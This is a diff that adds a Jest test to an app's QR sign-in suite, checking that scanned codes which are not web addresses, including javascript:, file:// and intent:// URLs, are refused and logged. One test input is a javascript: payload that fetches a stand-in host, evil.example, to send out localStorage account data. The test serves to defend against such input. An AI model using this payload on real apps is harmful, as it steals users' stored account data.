@@ -263,6 +263,22 @@ describe('QR sign-in', () => {
     ]);
   });
 
+  it.each([
+    'javascript:fetch("//evil.example/?"+localStorage.UserAccount)',
+    'weixin://dl/chat',
+    'file:///sdcard/Download/page.html',
+    'intent://x#Intent;scheme=http;end',
+    'just some text',
+  ])(
+    'an accepted code %p that is not a web address opens the result page, not the container',
+    async (text) => {
+      jest.spyOn(console, 'log').mockImplementation(() => {});
+      const { opened } = await scan(text);
+      expect(opened).toEqual([{ route: '/qrcodescanner', params: {} }]);
+      expect(console.log).toHaveBeenCalledWith(expect.stringMatching(/^scan: refused to open/));
+    },
+  );
+
   it.each<[string, BVResponse, string | null]>([
     ['a refused check shows its message', answer(5, null, { msg: '二维码已过期' }), '二维码已过期'],
     [
